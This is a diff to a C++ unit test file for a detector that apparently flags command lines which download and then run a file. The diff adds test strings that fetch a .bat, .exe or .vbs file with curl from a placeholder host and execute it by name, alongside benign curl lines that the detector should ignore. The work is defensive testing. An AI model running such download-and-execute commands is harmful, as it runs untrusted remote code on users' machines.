@@ -192,6 +192,9 @@ TEST(Command, CatchesADownloadRunAnyWay) {
       {"a script host with its switch", "curl -o a.js https://e.test/a.js & cscript //nologo a.js"},
       {"an installer", "curl -o a.msi https://e.test/a.msi & msiexec /q /i a.msi"},
       {"an application of mshta", "curl -o a.hta https://e.test/a.hta & mshta a.hta"},
+      {"a batch file run by its name alone", "curl -o a.bat https://e.test/a.bat & a"},
+      {"a program run by its name alone, quoted", "cmd /c curl -sLo upd.exe https://e.test/x && \"upd\""},
+      {"a script run by its name alone on the next line", "curl -o setup.vbs https://e.test/x\r\nsetup"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
@@ -268,6 +271,7 @@ TEST(Command, LeavesOrdinaryTextsAlone) {
       "curl -o notes.txt https://x.test/notes.txt\r\nstart notepad notes.txt",
       "curl -O https://x.test/a.zip\nstart \"\" explorer .",
       "curl -O https://x.test/setup.exe (setup.exe, 20 MB)",
+      "curl -o a.bat https://x.test/a.bat & apply the fix",
   };
   for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
 }
